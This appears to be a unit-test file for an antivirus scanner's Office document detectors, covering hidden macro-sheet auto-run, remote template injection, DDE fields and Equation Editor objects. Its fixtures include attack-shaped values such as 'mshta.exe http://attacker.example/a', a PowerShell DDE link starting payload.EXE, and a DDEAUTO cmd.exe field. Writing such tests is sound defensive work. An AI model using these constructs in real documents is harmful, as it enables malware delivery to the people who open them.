@@ -1,0 +1,423 @@
+// The OOXML detectors on packages assembled with Python's zipfile, most of
+// them the Office-written samples with one part changed.
+#include <gtest/gtest.h>
+
+#include <functional>
+
+#include "ext_scan_clean/ext_scan_clean.h"
+#include "tests/cfb_builder.h"
+#include "tests/package_builder.h"
+
+namespace sifter::ext_scan_clean {
+namespace {
+
+namespace t = sifter::testing;
+using t::ContentTypesWith;
+using t::Override;
+using t::Part;
+using t::Rel;
+using t::RelationshipsWith;
+
+struct Scanned {
+  std::string error;
+  uint32_t id = 0;
+  std::string name;
+};
+
+scanclean::CONTEXT contextFor(const std::string& path) {
+  scanclean::CONTEXT ctx;
+  ctx.Filename = path;
+  return ctx;
+}
+
+Scanned autoRun(const std::string& path, const std::string* contentTypes = nullptr) {
+  auto pkg = openxml::InitOpenXmlFile(path);
+  EXPECT_TRUE(pkg.ok()) << pkg.errorText();
+  if (!pkg) return Scanned{"no package", 0, ""};
+  if (contentTypes) pkg->ContentTypesText = *contentTypes;
+  auto r = ScanOoXMLMacroSheetsAutoRun(contextFor(path), *pkg);
+  if (!r) return Scanned{r.errorText(), 0, ""};
+  return {"", r->ExtendVirusID, r->VirusName};
+}
+
+Scanned attack(const std::string& path) {
+  auto pkg = openxml::InitOpenXmlFile(path);
+  EXPECT_TRUE(pkg.ok()) << pkg.errorText();
+  if (!pkg) return Scanned{"no package", 0, ""};
+  auto r = ScanOoxmlExtendAttack(contextFor(path), &*pkg);
+  if (!r) return Scanned{r.errorText(), 0, ""};
+  return {"", r->ExtendVirusID, r->VirusName};
+}
+
+// The Excel 4.0 sample with its workbook part and workbook relationships
+// edited by text replacement.
+std::string workbook(const t::TempDir& dir, const std::vector<std::pair<std::string, std::string>>& edits,
+                     const std::vector<std::pair<std::string, std::string>>& relEdits = {}) {
+  const std::string base = t::OpenXMLTestData("excel4_sample_macro.xlsm");
+  std::string wb = t::ReadPart(base, "xl/workbook.xml");
+  for (const auto& [from, to] : edits) {
+    EXPECT_TRUE(common::Contains(wb, from)) << from;
+    wb = common::ReplaceAll(wb, from, to);
+  }
+  std::string rels = t::ReadPart(base, "xl/_rels/workbook.xml.rels");
+  for (const auto& [from, to] : relEdits) rels = common::ReplaceAll(rels, from, to);
+  const std::string path = dir / "wb.xlsm";
+  t::BuildPackage(path, {base, {}, {Part("xl/workbook.xml", wb), Part("xl/_rels/workbook.xml.rels", rels)}});
+  return path;
+}
+
+const std::pair<std::string, std::string> kHide = {
+    "<sheet name=\"Macro1\" sheetId=\"2\" r:id=\"rId1\"/>",
+    "<sheet name=\"Macro1\" sheetId=\"2\" state=\"hidden\" r:id=\"rId1\"/>"};
+std::pair<std::string, std::string> nameAs(const std::string& name, const std::string& ref = "Macro1!$A$1") {
+  return {"<definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName>",
+          "<definedName name=\"" + name + "\">" + ref + "</definedName>"};
+}
+
+TEST(MacroSheetAutoRun, WhatStartsAHiddenMacroSheet) {
+  const std::string heuristic = HeuristicVirusName();
+  struct Case {
+    const char* what;
+    std::vector<std::pair<std::string, std::string>> edits;
+    std::vector<std::pair<std::string, std::string>> relEdits;
+    bool hit;
+  } cases[] = {
+      {"hidden macro sheet with Auto_Open", {kHide}, {}, true},
+      {"the sheet visible, as Excel wrote it", {}, {}, false},
+      {"the sheet very hidden", {{kHide.first, common::ReplaceAll(kHide.second, "hidden", "veryHidden")}}, {}, false},
+      {"the state in capitals", {{kHide.first, common::ReplaceAll(kHide.second, "hidden", "HIDDEN")}}, {}, true},
+      {"Auto_Open without _xlnm.", {kHide, nameAs("Auto_Open")}, {}, false},
+      {"the name in capitals", {kHide, nameAs("_XLNM.AUTO_OPEN")}, {}, true},
+      {"Auto_Close", {kHide, nameAs("_xlnm.Auto_Close")}, {}, true},
+      {"Auto_Activate", {kHide, nameAs("_xlnm.auto_activate")}, {}, true},
+      {"Auto_Deactivate", {kHide, nameAs("_xlnm.Auto_Deactivate")}, {}, true},
+      {"another built-in name", {kHide, nameAs("_xlnm.Print_Area")}, {}, false},
+      {"a reference without a sheet", {kHide, nameAs("_xlnm.Auto_Open", "$A$1")}, {}, false},
+      {"a quoted sheet name",
+       {{kHide.first, "<sheet name=\"Macro 1\" sheetId=\"2\" state=\"hidden\" r:id=\"rId1\"/>"},
+        nameAs("_xlnm.Auto_Open", "'Macro 1'!$A$1")},
+       {},
+       false},
+      {"no definedNames element",
+       {kHide, {"<definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName></definedNames>", ""}},
+       {},
+       false},
+      {"a worksheet, not a macro sheet",
+       {kHide},
+       {{"http://schemas.microsoft.com/office/2006/relationships/xlMacrosheet\" Target=\"macrosheets/sheet1.xml",
+         "http://schemas.openxmlformats.org/officeDocument/2006/relationships/worksheet\" "
+         "Target=\"worksheets/sheet2.xml"}},
+       false},
+      {"an absolute target",
+       {kHide},
+       {{"Target=\"macrosheets/sheet1.xml\"", "Target=\"/xl/macrosheets/sheet1.xml\""}},
+       false},
+      {"a second name for the same sheet comes too late to matter",
+       {kHide, nameAs("_xlnm.Auto_Open\">Macro1!$A$1</definedName><definedName name=\"_xlnm.Auto_Close")},
+       {},
+       true},
+      {"prefixed workbook elements", {kHide, {"<sheets>", "<x:sheets>"}, {"</sheets>", "</x:sheets>"}}, {}, false},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    t::TempDir dir;
+    Scanned s = autoRun(workbook(dir, c.edits, c.relEdits));
+    EXPECT_EQ(s.error, "");
+    if (c.hit) {
+      EXPECT_EQ(s.id, scanclean::kFinderHeuristic);
+      EXPECT_EQ(s.name, heuristic);
+    } else {
+      EXPECT_EQ(s.id, 0u);
+      EXPECT_EQ(s.name, "");
+    }
+  }
+}
+
+TEST(MacroSheetAutoRun, ContentTypesDecideWhetherThePackageIsOpened) {
+  t::TempDir dir;
+  const std::string path = workbook(dir, {kHide});
+  ASSERT_EQ(autoRun(path).id, scanclean::kFinderHeuristic);
+  const std::string without = "<Types/>";
+  EXPECT_EQ(autoRun(path, &without).id, 0u);
+}
+
+TEST(MacroSheetAutoRun, FragmentsThatDoNotParseAreErrors) {
+  struct Case {
+    const char* what;
+    std::vector<std::pair<std::string, std::string>> edits;
+    std::string error;
+  } cases[] = {
+      {"definedNames end before its start",
+       {kHide,
+        {"<definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName></definedNames>",
+         "</definedNames><definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName>"}},
+       "Tag: </definedNames> not found"},
+      {"a broken sheet element",
+       {{kHide.first, "<sheet name=\"Macro1\" <r:id=\"rId1\"/>"}},
+       "XML syntax error at offset 67: Error parsing start element tag"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    t::TempDir dir;
+    EXPECT_EQ(autoRun(workbook(dir, c.edits)).error, c.error);
+  }
+}
+
+// ---------------------------------------------------------------------------
+// Extended attacks.
+
+const char* kAttached = "http://schemas.openxmlformats.org/officeDocument/2006/relationships/attachedTemplate";
+const char* kFrame = "http://schemas.openxmlformats.org/officeDocument/2006/relationships/frame";
+const char* kOleObject = "http://schemas.openxmlformats.org/officeDocument/2006/relationships/oleObject";
+const char* kExternalLink = "http://schemas.openxmlformats.org/officeDocument/2006/relationships/externalLinkPath";
+
+std::string docx(const t::TempDir& dir, std::vector<t::PkgMember> parts) {
+  std::vector<t::PkgMember> members = {
+      Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain())))};
+  bool document = false;
+  for (t::PkgMember& p : parts) {
+    document = document || p.name == "word/document.xml";
+    members.push_back(std::move(p));
+  }
+  if (!document) members.push_back(Part("word/document.xml", t::WordDocument(t::WordParagraph("Hello"))));
+  const std::string path = dir / "a.docx";
+  t::BuildPackage(path, {"", {}, members});
+  return path;
+}
+
+std::string settingsWith(const std::string& element) {
+  return t::XmlDecl() + "<w:settings xmlns:w=\"w\" xmlns:r=\"r\"><w:zoom w:percent=\"100\"/>" + element +
+         "</w:settings>";
+}
+
+std::vector<t::PkgMember> templateParts(const std::string& rels, const std::string& settings) {
+  return {Part("word/_rels/settings.xml.rels", RelationshipsWith(rels)), Part("word/settings.xml", settings)};
+}
+
+TEST(OoxmlExtendAttack, TemplatesAndFramesets) {
+  const std::string http = "http://attacker.example/t.dotm";
+  struct Case {
+    const char* what;
+    std::vector<t::PkgMember> parts;
+    std::string name;
+  } cases[] = {
+      {"remote template referenced from the settings",
+       templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
+       "MSWord.TemplateInjection.a"},
+      {"a local template without macros",
+       templateParts(Rel("rId1", kAttached, "file:///C:/T/normal.dotx", "External"),
+                     settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
+       ""},
+      {"a local template with macros",
+       templateParts(Rel("rId1", kAttached, "FILE:///C:/T/evil.DOTM", "External"),
+                     settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
+       "MSWord.TemplateInjection.a"},
+      {"the template not referenced",
+       templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate r:id=\"rId2\"/>")),
+       ""},
+      {"only the first template relationship counts",
+       templateParts(Rel("rId1", kAttached, http, "External") + Rel("rId2", kAttached, http, "External"),
+                     settingsWith("<w:attachedTemplate r:id=\"rId2\"/>")),
+       ""},
+      {"an id is found as a substring",
+       templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate r:id=\"rId10\"/>")),
+       "MSWord.TemplateInjection.a"},
+      {"the id after the element's end",
+       templateParts(Rel("rId1", kAttached, http, "External"),
+                     settingsWith("<w:attachedTemplate/><w:x r:id=\"rId1\"/>")),
+       ""},
+      {"the element at the very start",
+       templateParts(Rel("rId1", kAttached, http, "External"), "<w:attachedTemplate r:id=\"rId1\"/>"), ""},
+      {"no settings part",
+       {Part("word/_rels/settings.xml.rels", RelationshipsWith(Rel("rId1", kAttached, http, "External")))},
+       ""},
+      {"a frameset page from the web",
+       {Part("word/_rels/webSettings.xml.rels",
+             RelationshipsWith(Rel("rId1", kFrame, "http://attacker.example/f.html", "External"))),
+        Part("word/webSettings.xml",
+             t::XmlDecl() +
+                 "<w:webSettings xmlns:w=\"w\" xmlns:r=\"r\"><w:frameset><w:frame><w:sourceFileName r:id=\"rId1\"/>"
+                 "</w:frame></w:frameset></w:webSettings>")},
+       "MSWord.Framesetolelink.a"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    t::TempDir dir;
+    Scanned s = attack(docx(dir, c.parts));
+    EXPECT_EQ(s.error, "");
+    EXPECT_EQ(s.name, c.name);
+    EXPECT_EQ(s.id, c.name.empty() ? 0u : scanclean::kFinderOOXMLExtendAttack);
+  }
+}
+
+// The names of the detectors whose names are kept scrambled, as they must
+// come out (a changed scrambled byte shows here).
+const std::string kOleLinkName = "MSOffice.RemoteOLELink.gen";
+const std::string kDDELinkName = "MSExcel.DDEShell.a";
+const std::string kDDEAutoName = "MSWord.DDEAuto.a";
+const std::string kEquationName = "MSOffice.CVE-2017-11882";
+
+TEST(OoxmlExtendAttack, ScrambledNamesHaveTheirLengths) {
+  EXPECT_EQ(kOleLinkName.size(), 26u);
+  EXPECT_EQ(kDDELinkName.size(), 18u);
+  EXPECT_EQ(kDDEAutoName.size(), 16u);
+  EXPECT_EQ(kEquationName.size(), 23u);
+}
+
+std::string workbookWith(const t::TempDir& dir, const std::vector<t::PkgMember>& parts) {
+  const std::string path = dir / "l.xlsx";
+  std::vector<t::PkgMember> members = {
+      Part("[Content_Types].xml", ContentTypesWith(Override("/xl/workbook.xml", t::ExcelMain()))),
+      Part("xl/workbook.xml", "<workbook/>")};
+  members.insert(members.end(), parts.begin(), parts.end());
+  t::BuildPackage(path, {"", {}, members});
+  return path;
+}
+
+std::string externalLink(const std::string& service, const std::string& topic) {
+  return t::XmlDecl() +
+         "<externalLink xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"><ddeLink ddeService=\"" +
+         service + "\" ddeTopic=\"" + topic + "\"/></externalLink>";
+}
+
+TEST(OoxmlExtendAttack, LinksAndFields) {
+  struct Case {
+    const char* what;
+    std::function<std::string(const t::TempDir&)> make;
+    std::string name;
+  } cases[] = {
+      {"Word's OLE object linked to an https document",
+       [](const t::TempDir&) { return t::OpenXMLTestData("sample_with_external_link_to_doc.docx"); }, kOleLinkName},
+      {"a workbook's external link to an encoded web address",
+       [](const t::TempDir& d) {
+         return workbookWith(
+             d, {Part("xl/externalLinks/_rels/externalLink1.xml.rels",
+                      RelationshipsWith(Rel("rId1", kOleObject, "HTTPS%3A//attacker.example/x.doc", "External")))});
+       },
+       kOleLinkName},
+      {"a slide's OLE object linked to a share",
+       [](const t::TempDir& d) {
+         const std::string path = d / "s.pptx";
+         t::BuildPackage(path, {"",
+                                {},
+                                {Part("[Content_Types].xml", ContentTypesWith(Override("/ppt/presentation.xml", "p"))),
+                                 Part("ppt/slides/_rels/slide1.xml.rels",
+                                      RelationshipsWith(Rel("rId1", kOleObject, "file://srv/share/http.doc")))}});
+         return path;
+       },
+       ""},
+      {"a link that is no OLE object",
+       [](const t::TempDir& d) {
+         return workbookWith(
+             d, {Part("xl/externalLinks/_rels/externalLink1.xml.rels",
+                      RelationshipsWith(Rel("rId1", kExternalLink, "http://example.com/book.xlsx", "External")))});
+       },
+       ""},
+      {"DDE to cmd",
+       [](const t::TempDir& d) {
+         return workbookWith(d, {Part("xl/externalLinks/externalLink1.xml", externalLink("cmd", "/c calc.exe"))});
+       },
+       ""},
+      {"DDE to powershell starting a program",
+       [](const t::TempDir& d) {
+         return workbookWith(d, {Part("xl/externalLinks/externalLink1.xml",
+                                      externalLink(" PowerShell ", "-c start C:\\x\\payload.EXE"))});
+       },
+       kDDELinkName},
+      {"DDE to a program without a program as topic",
+       [](const t::TempDir& d) {
+         return workbookWith(d,
+                             {Part("xl/externalLinks/externalLink1.xml", externalLink("c:\\w\\mshta.exe", "/c note"))});
+       },
+       ""},
+      {"DDE to a program with a web address",
+       [](const t::TempDir& d) {
+         return workbookWith(
+             d, {Part("xl/externalLinks/externalLink1.xml", externalLink("mshta.exe http://attacker.example/a", "x"))});
+       },
+       kDDELinkName},
+      {"DDE in a part of another name",
+       [](const t::TempDir& d) {
+         return workbookWith(d, {Part("xl/externalLinks/link.XML", externalLink("powershell", "a.exe"))});
+       },
+       ""},
+      {"DDEAUTO as Word writes it with leading blanks",
+       [](const t::TempDir& d) {
+         return docx(d, {Part("word/document.xml",
+                              t::WordDocument(
+                                  "<w:p><w:r><w:fldChar w:fldCharType=\"begin\"/></w:r><w:r><w:instrText "
+                                  "xml:space=\"preserve\"> DDEAUTO "
+                                  "c:\\\\windows\\\\system32\\\\cmd.exe \"/k calc.exe\" </w:instrText></w:r></w:p>"))});
+       },
+       kDDEAutoName},
+      {"the shared DDE sample writes its field without xml:space",
+       [](const t::TempDir&) { return t::OpenXMLTestData("dde-test.docx"); }, ""},
+      {"DDEAUTO only in the text",
+       [](const t::TempDir& d) {
+         return docx(d, {Part("word/document.xml", t::WordDocument(t::WordParagraph("DDEAUTO is a field")))});
+       },
+       ""},
+      {"the harmless documents", [](const t::TempDir&) { return t::OpenXMLTestData("harmless-clean.docx"); }, ""},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    t::TempDir dir;
+    Scanned s = attack(c.make(dir));
+    EXPECT_EQ(s.error, "");
+    EXPECT_EQ(s.name, c.name);
+  }
+}
+
+// A compound file whose root entry carries the Equation Editor 3.0 class,
+// padded to `size` bytes.
+std::string equationObject(size_t size) {
+  t::CfbLayout layout;
+  std::vector<uint8_t> cfb = t::BuildCfb(
+      t::CfbNode::Storage("Root Entry", {t::CfbNode::Stream("Equation Native", std::vector<uint8_t>(4096, 0x11))}), {},
+      &layout);
+  const uint8_t clsid[16] = {0x02, 0xCE, 0x02, 0x00, 0x00, 0x00, 0x00, 0x00,
+                             0xC0, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x46};
+  std::copy(clsid, clsid + 16, cfb.begin() + layout.EntryOffset(0) + 80);
+  std::string s(cfb.begin(), cfb.end());
+  if (s.size() < size) s.resize(size, '\0');
+  return s;
+}
+
+TEST(OoxmlExtendAttack, EmbeddedEquationEditorObjects) {
+  struct Case {
+    const char* what;
+    std::string part;
+    std::string bytes;
+    bool hit;
+  } cases[] = {
+      {"a small object", "word/embeddings/oleObject1.bin", equationObject(0), true},
+      {"exactly at the size bound", "word/embeddings/oleObject1.bin", equationObject(1024000), true},
+      {"one byte beyond it", "word/embeddings/oleObject1.bin", equationObject(1024001), false},
+      {"three bytes", "word/embeddings/oleObject1.bin", "\xD0\xCF\x11", false},
+      {"not a compound file", "word/embeddings/oleObject1.bin", "MZ" + equationObject(0), false},
+      {"another folder", "word/media/oleObject1.bin", equationObject(0), false},
+      {"another extension", "word/embeddings/oleObject1.BIN", equationObject(0), false},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    t::TempDir dir;
+    t::WriteFile(dir / "object.bin", c.bytes);
+    Scanned s = attack(docx(dir, {t::PartFromFile(c.part, dir / "object.bin")}));
+    EXPECT_EQ(s.error, "");
+    EXPECT_EQ(s.name, c.hit ? kEquationName : "");
+  }
+}
+
+TEST(OoxmlExtendAttack, WithoutAPackage) {
+  scanclean::CONTEXT ctx;
+  EXPECT_EQ(ScanOoxmlExtendAttack(ctx, nullptr).errorText(), "ooxml object is nil");
+  // A package that cannot be opened again is no hit and no error.
+  openxml::OPENXML pkg;
+  ctx.Filename = "/nonexistent/a.docx";
+  auto r = ScanOoxmlExtendAttack(ctx, &pkg);
+  ASSERT_TRUE(r.ok());
+  EXPECT_EQ(r->VirusName, "");
+}
+
+}  // namespace
+}  // namespace sifter::ext_scan_clean
